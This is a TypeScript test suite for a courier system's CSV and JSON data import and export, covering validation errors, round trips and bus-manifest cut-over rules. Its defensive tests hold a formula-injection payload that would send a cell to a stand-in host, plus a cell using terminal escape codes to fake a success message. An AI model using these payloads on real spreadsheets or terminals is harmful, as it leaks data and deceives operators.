/**
 * A company's own data: imported from the documented CSV files (or one JSON file) into an empty data
 * folder, served without any demo, exported back to the same files, and refused whole, with the line
 * and field of each problem, when anything in it is wrong.
 */
import { spawn } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { after, before, describe, it } from 'node:test';
import assert from 'node:assert/strict';

import { banner } from '../src/banner';
import { runCommand } from '../src/cli';
import type { CommandIo } from '../src/cli/io';
import { DB_FILE } from '../src/db/open';
import { dayOf } from '../src/domain/dates';
import { startService } from '../src/server';
import { guardCell, unguardCell } from '../src/transfer/formulaCells';
import { MAX_JSON_BYTES } from '../src/transfer/sources';
import { loopbackSettings } from '../src/settings';
import { Client } from './helpers';
import { readFolder, writeCompanyData } from './fixtures/companyData';
import { API_PATH, CALLS, pathStem } from '#/contract/calls';

const API = API_PATH;

function terminal(...secrets: string[]): CommandIo & { lines: string[]; errors: string[] } {
  const io = {
    lines: [] as string[],
    errors: [] as string[],
    out: (line: string) => void io.lines.push(line),
    err: (line: string) => void io.errors.push(line),
    readSecret: async () => secrets.shift() ?? '',
  };
  return io;
}

const today = dayOf(new Date(), 'Asia/Jakarta');

describe('a company’s own data', () => {
  let root: string;
  let company: string;
  let settings: ReturnType<typeof loopbackSettings>;
  const run = async (words: string[], io = terminal()) => ({
    code: await runCommand(settings, words, io, root),
    io,
  });

  before(() => {
    root = fs.mkdtempSync(path.join(os.tmpdir(), 'agen-transfer-'));
    company = path.join(root, 'company');
    writeCompanyData(company, today);
    settings = loopbackSettings(path.join(root, 'data'), 'unused-pass-1');
  });
  after(() => fs.rmSync(root, { recursive: true, force: true }));

  it('a dry run tells what it would write and leaves no database behind', async () => {
    const { code, io } = await run(['import', 'company', '--dry-run']);
    assert.equal(code, 0, io.errors.join('\n'));
    assert.match(io.lines.join('\n'), /receipts +6 new, 0 changed, 0 unchanged/);
    assert.match(io.lines.join('\n'), /koli +10 new/);
    assert.equal(fs.existsSync(path.join(settings.dataDir, DB_FILE)), false);
  });

  it('imports into an empty folder, serves it without a demo, exports the same files, re-imports as no change', async () => {
    const first = await run(['import', 'company']);
    assert.equal(first.code, 0, first.io.errors.join('\n'));
    assert.deepEqual(first.io.lines.slice(0, 7), [
      'agents        3 new, 0 changed, 0 unchanged',
      'balances      3 new, 0 changed, 0 unchanged',
      'users         4 new, 0 changed, 0 unchanged',
      'receipts      6 new, 0 changed, 0 unchanged',
      'koli          10 new, 0 changed, 0 unchanged',
      'manifests     2 new, 0 changed, 0 unchanged',
      'manifest_koli 1 new, 0 changed, 0 unchanged',
    ]);
    // an imported user has no password until one is given
    assert.equal((await run(['users', 'password', 'citra.sby'], terminal('citra-pass-1'))).code, 0);

    const service = await startService(settings);
    try {
      assert.equal(service.seeded, false);
      assert.equal(service.demo, null);
      assert.equal((await fetch(`${service.url}/labels.json`)).status, 404);
      const text = banner(service, settings);
      assert.doesNotMatch(text, /Demo logins|QR labels|seed/);
      const client = new Client(`${service.url}${API}`);
      const login = await client.post(CALLS.login.path, { name: 'citra.sby', passw: 'citra-pass-1' });
      assert.equal(login.body.status, 1);
      const data = login.body.data as { userid: string; agenid: string };
      const day = await client.get(
        `${pathStem(CALLS.receiptsOfToday)}${data.agenid}?d=${today}&&uses=${data.userid}&&typ=1`,
      );
      assert.equal(day.body.recordsTotal, 9, 'the five receipts of today at Surabaya, one row per koli');
      assert.deepEqual((await client.get(`${pathStem(CALLS.balance)}${data.agenid}`)).body, {
        data: 1250000,
      });
      const unknown = await client.post(CALLS.login.path, { name: 'bima.mlg', passw: '' });
      assert.equal(unknown.body.status, 0, 'no password, no login');
    } finally {
      await service.close();
    }

    assert.equal((await run(['export', 'back'])).code, 0);
    assert.deepEqual(readFolder(path.join(root, 'back')), readFolder(company));
    const again = await run(['export', 'back']);
    assert.equal(again.code, 1);
    assert.match(again.io.errors[0] ?? '', /exists already/);

    // the same files again, and as a spreadsheet saves them: a byte order mark, the header quoted, CRLF
    const spreadsheet = path.join(root, 'spreadsheet');
    fs.mkdirSync(spreadsheet);
    for (const [name, text] of Object.entries(readFolder(company))) {
      const [header = '', ...rows] = text.split('\n');
      const quoted = header
        .split(',')
        .map((column) => `"${column}"`)
        .join(',');
      fs.writeFileSync(path.join(spreadsheet, name), `\ufeff${[quoted, ...rows].join('\r\n')}`);
    }
    for (const folder of ['company', 'spreadsheet']) {
      const same = await run(['import', folder]);
      assert.equal(same.code, 0, same.io.errors.join('\n'));
      assert.ok(
        same.io.lines.slice(0, 7).every((l) => / 0 new, 0 changed, \d+ unchanged$/.test(l)),
        `${folder}\n${same.io.lines.join('\n')}`,
      );
    }
  });

  it('a changed row updates that row alone; JSON carries the same data', async () => {
    const file = path.join(company, 'receipts.csv');
    const original = fs.readFileSync(file, 'utf8');
    fs.writeFileSync(file, original.replace('Paket dokumen,"Jl. Ijen No. 11', 'Paket buku,"Jl. Ijen No. 11'));
    try {
      const changed = await run(['import', 'company/receipts.csv']);
      assert.equal(changed.code, 0, changed.io.errors.join('\n'));
      assert.equal(changed.io.lines[0], 'receipts      0 new, 1 changed, 5 unchanged');
    } finally {
      fs.writeFileSync(file, original);
    }
    assert.equal(
      (await run(['import', 'company'])).io.lines[3],
      'receipts      0 new, 1 changed, 5 unchanged',
    );

    assert.equal((await run(['export', 'all.json'])).code, 0);
    const other = { ...settings, dataDir: path.join(root, 'data2') };
    assert.equal(await runCommand(other, ['import', 'all.json'], terminal(), root), 0);
    assert.equal(await runCommand(other, ['export', 'from-json'], terminal(), root), 0);
    assert.deepEqual(readFolder(path.join(root, 'from-json')), readFolder(company));
  });

  it('refuses a file with problems whole, naming the line and field of each, and changes nothing', async () => {
    const before = readFolder(company);
    const cases: { file: string; content: string | Buffer; problems: RegExp[] }[] = [
      {
        file: 'receipts.csv',
        content:
          'code,day,origin,destination,description,address,method,price\n' +
          'R-1,2026-02-30,SBY,MLG,Paket,Jl. A,Tunai,1000\n' +
          'R-2,2026-03-01,SBY,XXX,Paket,Jl. B,Tunai,5\n' +
          'R-3,2026-03-01,SBY,SBY,Paket,Jl. C,Tunai,1000\n' +
          'R-3,2026-03-01,SBY,MLG,Paket,Jl. C,Tunai,1000\n' +
          'R-4,2026-03-01,SBY,MLG,,Jl. D,Tunai,1000\n',
        problems: [
          /^receipts\.csv line 2, field day: "2026-02-30" is not a day/,
          /^receipts\.csv line 3, field destination: there is no agent "XXX"/,
          /^receipts\.csv line 4, field destination: is the origin agent itself/,
          /^receipts\.csv line 5: code R-3 comes twice \(first at line 4\)/,
          /^receipts\.csv line 6, field description: is empty/,
        ],
      },
      {
        // the clerk who handed a receipt in is a user of its origin agent
        file: 'receipts.csv',
        content:
          'code,day,origin,destination,description,address,method,price,created_by\n' +
          'R-5,2026-03-01,SBY,MLG,Paket,Jl. E,Tunai,1000,nobody\n' +
          'R-6,2026-03-01,SBY,MLG,Paket,Jl. F,Tunai,1000,bima.mlg\n',
        problems: [
          /^receipts\.csv line 2, field created_by: there is no user "nobody"/,
          /^receipts\.csv line 3, field created_by: bima\.mlg is not a user of the origin agent/,
        ],
      },
      {
        file: 'koli.csv',
        content: 'receipt,piece,weight_kg,colour\nX,1,1\n',
        problems: [/^koli\.csv line 1: names an unknown column "colour"/],
      },
      {
        file: 'koli.csv',
        content: 'receipt,piece,weight_kg\nNOPE,1,1\nDPS-0001,0,1.25\n"DPS-0001,1\n',
        problems: [
          /^koli\.csv line 2, field receipt: there is no receipt "NOPE"/,
          /^koli\.csv line 3, field piece: 0 is outside 1/,
          /^koli\.csv line 4: a quoted field is never closed/,
        ],
      },
      {
        file: 'koli.csv',
        content: 'receipt;piece;weight_kg\nDPS-0001;1;"1,5"\n',
        problems: [/^koli\.csv line 1: separates its columns with semicolons: save it as CSV with commas$/],
      },
      {
        // saved in Latin-1 by an older spreadsheet: "Séti" is not UTF-8
        file: 'users.csv',
        content: Buffer.from('username,full_name,agent\nseti.sby,"Séti Rahayu",SBY\n', 'latin1'),
        problems: [/^users\.csv line 2: is not UTF-8 text: save the file as UTF-8 CSV$/],
      },
      {
        file: 'users.csv',
        content: 'username,full_name\nbad name,A\n',
        problems: [/^users\.csv line 1: lacks the column "agent"/],
      },
      {
        // one user twice, as the login and the database compare names (case aside); one koli twice
        file: 'users.csv',
        content: 'username,full_name,agent\nani.sby,Ani Satu,SBY\nANI.SBY,Ani Dua,MLG\n',
        problems: [/^users\.csv line 3: username ANI\.SBY comes twice \(first at line 2\)/],
      },
      {
        file: 'koli.csv',
        content: 'receipt,piece,weight_kg\nDPS-0001,1,5\nDPS-0001,01,7\n',
        problems: [/^koli\.csv line 3: receipt and piece DPS-0001 \/ 01 comes twice \(first at line 2\)/],
      },
      {
        // a cell that would clear the operator's screen and print a success of its own, or turn the line
        file: 'koli.csv',
        content: 'receipt,piece,weight_kg\n\u001b[2J\u001b[1;32mImported\u202e,1,1\n',
        problems: [/^koli\.csv line 2, field receipt: "\\x1b\[2J\\x1b\[1;32mImported\\u202e" is not a code/],
      },
    ];
    const counts = async () => {
      const out = terminal();
      await run(['export', `state-${Math.random()}`], out);
      return out.lines.join();
    };
    const was = (await counts()).replace(/to .*/, '');
    for (const { file, content, problems } of cases) {
      const dir = fs.mkdtempSync(path.join(root, 'bad-'));
      fs.writeFileSync(path.join(dir, 'agents.csv'), before['agents.csv']!);
      fs.writeFileSync(path.join(dir, file), content);
      const { code, io } = await run(['import', dir]);
      assert.equal(code, 1, file);
      for (const p of problems)
        assert.ok(
          io.errors.some((e) => p.test(e)),
          `${p}\n${io.errors.join('\n')}`,
        );
      assert.match(io.errors.at(-1)!, /nothing was imported/);
      assert.ok(
        !/[\u001b\u202e]/.test(io.errors.join('\n')),
        'no raw control character reaches the terminal',
      );
    }
    // one JSON file: with a byte order mark it is read; in Latin-1 it is refused
    assert.equal((await run(['export', 'refused.json'])).code, 0);
    const json = fs.readFileSync(path.join(root, 'refused.json'), 'utf8');
    fs.writeFileSync(path.join(root, 'bom.json'), `\ufeff${json}`);
    const bom = await run(['import', 'bom.json']);
    assert.equal(bom.code, 0, bom.io.errors.join('\n'));
    assert.match(bom.io.lines.join('\n'), /receipts +0 new, 0 changed/);
    fs.writeFileSync(
      path.join(root, 'latin1.json'),
      Buffer.from(json.replace('Surabaya', 'Surabayà'), 'latin1'),
    );
    const latin1 = await run(['import', 'latin1.json']);
    assert.equal(latin1.code, 1);
    assert.match(latin1.io.errors[0] ?? '', /^latin1\.json: is not UTF-8 text: save it as UTF-8$/);
    assert.equal((await counts()).replace(/to .*/, ''), was, 'the database is as it was');

    // into an empty folder a refused import leaves no database
    const empty = { ...settings, dataDir: path.join(root, 'data3') };
    const bad = path.join(root, 'bad-only');
    fs.mkdirSync(bad);
    fs.writeFileSync(path.join(bad, 'agents.csv'), 'code,name,city\nA B,x,y\n');
    assert.equal(await runCommand(empty, ['import', bad], terminal(), root), 1);
    assert.equal(fs.existsSync(path.join(empty.dataDir, DB_FILE)), false);
  });

  it('a user the import moves to another agent gives the koli in their drafts back to the old counter', async () => {
    assert.equal((await run(['users', 'password', 'dewi.sby'], terminal('dewi-pass-1'))).code, 0);
    const service = await startService(settings);
    try {
      const logIn = async (name: string, passw: string) => {
        const client = new Client(`${service.url}${API}`);
        const data = (await client.post(CALLS.login.path, { name, passw })).body.data as {
          userid: string;
          agenid: string;
        };
        Object.assign(client, data);
        return client;
      };
      const [mover, colleague] = [
        await logIn('citra.sby', 'citra-pass-1'),
        await logIn('dewi.sby', 'dewi-pass-1'),
      ];
      const resi = service.db
        .prepare(
          "SELECT r.code FROM receipts r JOIN agents a ON a.id = r.origin_agent_id WHERE a.code = 'SBY'",
        )
        .pluck()
        .get() as string;
      const draft = (client: Client) =>
        client.post(CALLS.draftCheckout.path, { agen_id: client.agenid, uses: client.userid, resi });
      assert.equal((await draft(mover)).body.data, 1);
      assert.equal((await draft(colleague)).status, 409, 'drafted by another clerk');

      const moved = path.join(root, 'moved');
      fs.mkdirSync(moved);
      fs.writeFileSync(
        path.join(moved, 'users.csv'),
        'username,full_name,agent\ncitra.sby,Citra Maharani,MLG\n',
      );
      const { code, io } = await run(['import', 'moved']);
      assert.equal(code, 0, io.errors.join('\n'));
      const res = await draft(colleague);
      assert.equal(res.status, 200, JSON.stringify(res.body));
    } finally {
      await service.close();
    }
  });

  it('waits for a write of the running service and then imports, instead of failing on it', async () => {
    // Another process stands in for the service: it is in the middle of a write when the import starts,
    // and commits once told that the import has begun. The import holds this process's thread while it
    // waits for the lock, so the word comes as a file written just before it: the writer watches for it.
    const begun = path.join(settings.dataDir, 'import-begun');
    const writer = spawn(
      process.execPath,
      [
        '-e',
        `const fs = require('node:fs');
        const db = new (require(process.argv[1]))(process.argv[2]);
        db.exec("BEGIN IMMEDIATE; INSERT INTO meta (key, value) VALUES ('probe', '1')");
        process.stdout.write('writing\\n');
        const watch = setInterval(() => {
          if (!fs.existsSync(process.argv[3])) return;
          clearInterval(watch);
          db.exec('COMMIT');
          db.close();
        }, 5);`,
        require.resolve('better-sqlite3'),
        path.join(settings.dataDir, DB_FILE),
        begun,
      ],
      { stdio: ['ignore', 'pipe', 'inherit'] },
    );
    const ended = new Promise((resolve) => writer.once('exit', resolve));
    await new Promise<void>((resolve, reject) => {
      writer.stdout!.once('data', () => resolve());
      writer.once('exit', (code) => reject(new Error(`the writer ended early (${code})`)));
    });
    fs.writeFileSync(begun, '');
    for (const dryRun of [true, false]) {
      const { code, io } = await run(['import', 'company', ...(dryRun ? ['--dry-run'] : [])]);
      assert.equal(code, 0, io.errors.join('\n'));
      assert.match(io.lines.at(-1) ?? '', dryRun ? /^Dry run/ : /^Imported /);
    }
    assert.equal(await ended, 0);
    fs.rmSync(begun);
  });
});

describe('buses already on the road at the cut-over', () => {
  let root: string;
  let settings: ReturnType<typeof loopbackSettings>;
  const run = async (words: string[], io = terminal()) => ({
    code: await runCommand(settings, words, io, root),
    io,
  });
  /** A folder of the given files (name → content), beside the company's. */
  const folder = (name: string, files: Record<string, string>): string => {
    const dir = path.join(root, name);
    fs.mkdirSync(dir);
    for (const [file, content] of Object.entries(files)) fs.writeFileSync(path.join(dir, file), content);
    return name;
  };
  const yesterday = new Date(Date.parse(`${today}T00:00:00Z`) - 86_400_000).toISOString().slice(0, 10);
  const MANIFESTS = 'code,day,origin,destination,bag_tag,plate,fleet_no,driver,status\n';
  const ON_BOARD = 'manifest,receipt,piece,checked_in\n';

  before(async () => {
    root = fs.mkdtempSync(path.join(os.tmpdir(), 'agen-cutover-'));
    writeCompanyData(path.join(root, 'company'), today);
    settings = loopbackSettings(path.join(root, 'data'), 'unused-pass-1');
    assert.equal((await run(['import', 'company'])).code, 0);
  });
  after(() => fs.rmSync(root, { recursive: true, force: true }));

  it('brings a departed bus with its koli, which its destination receives and checks in', async () => {
    const cut = folder('road', {
      'receipts.csv':
        'code,day,origin,destination,description,address,method,price\n' +
        `SBY-ROAD-1,${yesterday},SBY,MLG,Sepatu,Jl. Ijen 3,Tunai,30000\n`,
      'koli.csv': 'receipt,piece,weight_kg\nSBY-ROAD-1,1,2\nSBY-ROAD-1,2,1.5\n',
      'manifests.csv': `${MANIFESTS}MNF-ROAD,${today},SBY,MLG,BT-9,L 1 A,PO-1,Joko,departed\n`,
      'manifest_koli.csv': `${ON_BOARD}MNF-ROAD,SBY-ROAD-1,1,no\nMNF-ROAD,SBY-ROAD-1,2,no\n`,
    });
    const dry = await run(['import', cut, '--dry-run']);
    assert.equal(dry.code, 0, dry.io.errors.join('\n'));
    const imported = await run(['import', cut]);
    assert.equal(imported.code, 0, imported.io.errors.join('\n'));
    assert.ok(
      imported.io.lines.includes('manifest_koli 2 new, 0 changed, 0 unchanged'),
      imported.io.lines.join('\n'),
    );
    assert.ok((await run(['import', cut])).io.lines.includes('manifest_koli 0 new, 0 changed, 2 unchanged'));
    assert.equal((await run(['users', 'password', 'bima.mlg'], terminal('bima-pass-1'))).code, 0);

    const service = await startService(settings);
    try {
      const bima = new Client(`${service.url}${API}`);
      const login = await bima.post(CALLS.login.path, { name: 'bima.mlg', passw: 'bima-pass-1' });
      Object.assign(bima, login.body.data);
      const incoming = await bima.get(
        `${pathStem(CALLS.manifestsOfToday)}${bima.agenid}?d=${today}&&uses=${bima.userid}&&typ=spkin`,
      );
      const bus = (incoming.body.data as { spk_id: string; spk_count_qty: number }[]).find(
        (m) => m.spk_id === 'MNF-ROAD',
      );
      assert.equal(bus?.spk_count_qty, 2);
      const scan = (resi: string) => ({ agen_id: bima.agenid, uses: bima.userid, resi });
      assert.equal((await bima.post(CALLS.receiveManifest.path, scan('MNF-ROAD'))).body.data, 1);
      assert.equal((await bima.post(CALLS.checkInReceipt.path, scan('SBY-ROAD-1'))).body.data, 1);
      const onBus = await bima.get(
        `${pathStem(CALLS.receiptsOfManifest)}MNF-ROAD?d=${today}&&uses=${bima.userid}&&typ=2`,
      );
      assert.deepEqual(
        (onBus.body.data as { stocks: number; stocksscan: number }[]).map(
          (r) => `${r.stocksscan}/${r.stocks}`,
        ),
        ['2/2', '2/2'],
      );
    } finally {
      await service.close();
    }

    // what the counter did comes back in the export, and importing that export changes nothing
    assert.equal((await run(['export', 'after'])).code, 0);
    const exported = fs.readFileSync(path.join(root, 'after', 'manifest_koli.csv'), 'utf8');
    assert.match(exported, /^MNF-ROAD,SBY-ROAD-1,1,yes$/m);
    assert.match(exported, /^MNF-ROAD,SBY-ROAD-1,2,yes$/m);
    const again = await run(['import', 'after']);
    assert.equal(again.code, 0, again.io.errors.join('\n'));
    assert.ok(
      again.io.lines.slice(0, 7).every((l) => / 0 new, 0 changed, \d+ unchanged$/.test(l)),
      again.io.lines.join('\n'),
    );
    assert.equal((await run(['export', 'after.json'])).code, 0);
    const other = { ...settings, dataDir: path.join(root, 'data-json') };
    assert.equal(await runCommand(other, ['import', 'after.json'], terminal(), root), 0);
    assert.equal(await runCommand(other, ['export', 'from-json'], terminal(), root), 0);
    assert.deepEqual(readFolder(path.join(root, 'from-json')), readFolder(path.join(root, 'after')));
  });

  it('refuses koli put where no bus could carry them, whole, and allows a received bus not all checked in', async () => {
    const day = today.slice(2, 4) + today.slice(5, 7);
    const received = `MNF-DPS-MLG-${day}01`;
    const open = `MNF-SBY-MLG-${day}01`;
    const cases: [string, Record<string, string>, RegExp[]][] = [
      [
        'a koli given twice, on two manifests',
        { 'manifest_koli.csv': `${ON_BOARD}${open},SBY-${day}-002,1,no\nMNF-X,SBY-${day}-002,01,no\n` },
        [/^manifest_koli\.csv line 3: receipt and piece SBY-\d+-002 \/ 01 comes twice \(first at line 2\)$/],
      ],
      [
        'a koli already on another manifest, a koli handed in where the bus does not leave from',
        { 'manifest_koli.csv': `${ON_BOARD}${open},SBY-ROAD-1,1,no\n${open},DPS-0001,1,no\n` },
        [
          /line 2, field manifest: the koli is on manifest MNF-ROAD already$/,
          /line 3, field receipt: is handed in at another agent than where MNF-SBY-MLG-\d+ leaves from$/,
        ],
      ],
      [
        'a koli bound elsewhere, an unknown manifest, a piece the receipt lacks',
        {
          'receipts.csv':
            'code,day,origin,destination,description,address,method,price\n' +
            `SBY-DPS-1,${today},SBY,DPS,Buku,Jl. Ubung 1,Tunai,10000\n`,
          'koli.csv': 'receipt,piece,weight_kg\nSBY-DPS-1,1,1\n',
          'manifest_koli.csv':
            `${ON_BOARD}${open},SBY-DPS-1,1,no\nMNF-NOPE,SBY-${day}-001,1,no\n` +
            `${open},SBY-${day}-002,2,no\n${open},SBY-${day}-003,1,yes\n${received},DPS-0001,1,maybe\n`,
        },
        [
          /line 2, field receipt: is bound for another agent than MNF-SBY-MLG-\d+$/,
          /line 3, field manifest: there is no manifest "MNF-NOPE"$/,
          /line 4, field piece: SBY-\d+-002 has no koli 2$/,
          /line 5, field checked_in: MNF-SBY-MLG-\d+ is not received: nothing on it is checked in yet$/,
          /line 6, field checked_in: "maybe" is none of yes, no$/,
        ],
      ],
      [
        'a received bus set back to departed while its koli are checked in',
        {
          'manifests.csv': `${MANIFESTS}${received},${yesterday},DPS,MLG,BT-DPS-0091,DK 1234 AB,PO-12,Made Wirawan,departed\n`,
        },
        [/manifests\.csv line 2, field status: koli on it are checked in: the manifest stays received$/],
      ],
      [
        'a manifest whose code is a receipt’s',
        { 'manifests.csv': `${MANIFESTS}DPS-0001,${today},DPS,MLG,BT-1,DK 1,PO-1,Made,open\n` },
        [
          /manifests\.csv line 2, field code: is the code of a receipt: a receipt and a manifest never share one$/,
        ],
      ],
    ];
    const before = readFolder(path.join(root, 'company'));
    for (const [name, files, problems] of cases) {
      const { code, io } = await run([
        'import',
        folder(`bad-${cases.findIndex((c) => c[0] === name)}`, files),
      ]);
      assert.equal(code, 1, name);
      for (const p of problems)
        assert.ok(
          io.errors.some((e) => p.test(e)),
          `${name}: ${p}\n${io.errors.join('\n')}`,
        );
    }
    assert.equal((await run(['export', 'unchanged'])).code, 0);
    const now = readFolder(path.join(root, 'unchanged'));
    assert.equal(
      now['manifest_koli.csv'],
      fs.readFileSync(path.join(root, 'after', 'manifest_koli.csv'), 'utf8'),
    );
    assert.equal(now['agents.csv'], before['agents.csv']);

    // a received bus of which a koli was never checked in: it was missing when the bus came
    const missing = folder('missing', {
      'receipts.csv':
        'code,day,origin,destination,description,address,method,price\n' +
        `DPS-0002,${yesterday},DPS,MLG,Kopi,Jl. Ubung 2,Tunai,10000\n`,
      'koli.csv': 'receipt,piece,weight_kg\nDPS-0002,1,1\n',
      'manifest_koli.csv': `${ON_BOARD}${received},DPS-0002,1,no\n`,
    });
    const allowed = await run(['import', missing]);
    assert.equal(allowed.code, 0, allowed.io.errors.join('\n'));
  });

  it('gives agents whose codes hold dashes routes of their own codes, dry run or not', async () => {
    const dashes = folder('dashes', {
      'agents.csv':
        'code,name,city\nA,Agen A,Kota A\nA-B,Agen AB,Kota AB\nB-C,Agen BC,Kota BC\nC,Agen C,Kota C\n',
      'receipts.csv':
        'code,day,origin,destination,description,address,method,price\n' +
        `AB-C-1,${today},A-B,C,Paket,Jl. 1,Tunai,1000\nA-BC-1,${today},A,B-C,Paket,Jl. 2,Tunai,1000\n`,
    });
    for (const dryRun of [true, false]) {
      const { code, io } = await run(['import', dashes, ...(dryRun ? ['--dry-run'] : [])]);
      assert.equal(code, 0, io.errors.join('\n'));
    }
    const service = await startService(settings);
    try {
      const codes = service.db
        .prepare(
          `SELECT r.code AS receipt, rt.code AS route FROM receipts r JOIN routes rt ON rt.id = r.route_id
          WHERE r.code IN ('AB-C-1', 'A-BC-1') ORDER BY r.code`,
        )
        .all();
      assert.deepEqual(codes, [
        { receipt: 'A-BC-1', route: 'A-B-C-2' },
        { receipt: 'AB-C-1', route: 'A-B-C' },
      ]);
    } finally {
      await service.close();
    }
  });

  it('never opens a bus again once it has left, whatever a later file says', async () => {
    /** manifests.csv of the given buses (code → status), with or without its status column */
    const buses = (statuses: Record<string, string>, withStatus = true) =>
      `code,day,origin,destination,bag_tag,plate,fleet_no,driver${withStatus ? ',status' : ''}\n` +
      Object.entries(statuses)
        .map(
          ([code, status]) =>
            `${code},${today},SBY,MLG,BT-${code},L 2 B,PO-2,Joko${withStatus ? `,${status}` : ''}\n`,
        )
        .join('');
    const first = folder('left', { 'manifests.csv': buses({ 'MNF-LEFT': 'open', 'MNF-CAME': 'open' }) });
    assert.equal((await run(['import', first])).code, 0);
    // the dispatcher departs both; the destination's own system tells one received
    for (const code of ['MNF-LEFT', 'MNF-CAME'])
      assert.equal((await run(['manifests', 'depart', code])).code, 0);
    const came = folder('came', { 'manifests.csv': buses({ 'MNF-CAME': 'received' }) });
    assert.equal((await run(['import', came])).code, 0);
    const cases: [string, string, string][] = [
      ['a departed bus set back to open', buses({ 'MNF-LEFT': 'open' }), 'MNF-LEFT is departed'],
      [
        'a file without the status column (open by default)',
        buses({ 'MNF-LEFT': '' }, false),
        'MNF-LEFT is departed',
      ],
      ['a received bus set back to open', buses({ 'MNF-CAME': 'open' }), 'MNF-CAME is received'],
    ];
    for (const [name, manifests, said] of cases) {
      const { code, io } = await run([
        'import',
        folder(`reopen-${cases.findIndex((c) => c[0] === name)}`, { 'manifests.csv': manifests }),
      ]);
      assert.equal(code, 1, name);
      assert.ok(
        io.errors.some((e) =>
          e.endsWith(`manifests.csv line 2, field status: ${said}: a bus that left is not open again`),
        ),
        `${name}\n${io.errors.join('\n')}`,
      );
    }
    const listed = (await run(['manifests', 'list'])).io.lines;
    for (const [code, status] of [
      ['MNF-LEFT', 'departed'],
      ['MNF-CAME', 'received'],
    ] as const)
      assert.ok(
        listed.some((l) => l.startsWith(code) && l.includes(` ${status} `)),
        listed.join('\n'),
      );
  });
});

describe('cells a spreadsheet would run, and files too large to read', () => {
  const cases = [
    '=HYPERLINK("http://x.example/?d="&A1,"klik")',
    '+62 812 3456',
    '-Jl. Ijen',
    '@SUM(1+1)',
    '\t=1+1',
    "'=already quoted",
    "''@twice",
    '-5',
    '-2.5',
    "'-5",
    'Paket dokumen',
    '',
  ];
  it('an exported cell never starts a formula, and the import reads every one back as it was', () => {
    for (const value of cases) {
      const cell = guardCell(value);
      assert.ok(!/^[=+@\t\r]/.test(cell) && !/^-(?!\d+(\.\d+)?$)/.test(cell), `${value} → ${cell}`);
      assert.equal(unguardCell(cell), value, value);
    }
  });

  it('an export of such texts is guarded in the file and imports back unchanged', async () => {
    const root = fs.mkdtempSync(path.join(os.tmpdir(), 'agen-formula-'));
    const settings = loopbackSettings(path.join(root, 'data'), 'unused-pass-1');
    const run = async (words: string[]) => {
      const io = terminal();
      return { code: await runCommand(settings, words, io, root), io };
    };
    try {
      writeCompanyData(path.join(root, 'company'), dayOf(new Date(), 'Asia/Jakarta'));
      assert.equal((await run(['import', 'company'])).code, 0);
      const service = await startService(settings);
      const [first, second] = service.db.prepare('SELECT code FROM receipts ORDER BY code LIMIT 2').all() as {
        code: string;
      }[];
      const update = service.db.prepare('UPDATE receipts SET description = ?, address = ? WHERE code = ?');
      update.run(cases[0], cases[3], first!.code);
      update.run(cases[5], cases[9], second!.code);
      await service.close();
      assert.equal((await run(['export', 'out'])).code, 0);
      const csv = fs.readFileSync(path.join(root, 'out', 'receipts.csv'), 'utf8');
      assert.ok(csv.includes(`"'=HYPERLINK(""http://x.example`), csv);
      assert.ok(
        csv.includes(`,'@SUM(1+1),`) && csv.includes(`,''=already quoted,`) && csv.includes(`,''-5,`),
      );
      const back = await run(['import', 'out']);
      assert.equal(back.code, 0, back.io.errors.join('\n'));
      assert.ok(
        back.io.lines.slice(0, 7).every((l) => / 0 new, 0 changed, \d+ unchanged$/.test(l)),
        back.io.lines.join('\n'),
      );
    } finally {
      fs.rmSync(root, { recursive: true, force: true });
    }
  });

  it('a field past the bound, or a JSON file past its size, is refused in one line at its place', async () => {
    const root = fs.mkdtempSync(path.join(os.tmpdir(), 'agen-bounds-'));
    const settings = loopbackSettings(path.join(root, 'data'), 'unused-pass-1');
    try {
      const folder = path.join(root, 'big');
      fs.mkdirSync(folder);
      // the field runs over several of the reader's pieces before it ends
      fs.writeFileSync(
        path.join(folder, 'agents.csv'),
        `code,name,city\nSBY,Agen Surabaya,Surabaya\nMLG,"${'x'.repeat(3 * 1024 * 1024)}",Malang\n`,
      );
      const json = path.join(root, 'big.json');
      // sparse: as large as the bound says without writing it
      fs.writeFileSync(json, '{');
      fs.truncateSync(json, MAX_JSON_BYTES + 1);
      const expected: [string, RegExp][] = [
        ['big', /^agents\.csv line 3: a field is longer than 65,536 characters$/],
        ['big.json', /^big\.json: is larger than 256 MB: import the CSV files of the same data instead$/],
      ];
      for (const [target, line] of expected) {
        const io = terminal();
        assert.equal(await runCommand(settings, ['import', target], io, root), 1, target);
        assert.match(io.errors[0] ?? '', line);
        assert.match(io.errors.at(-1) ?? '', /nothing was imported/);
      }
    } finally {
      fs.rmSync(root, { recursive: true, force: true });
    }
  });
});
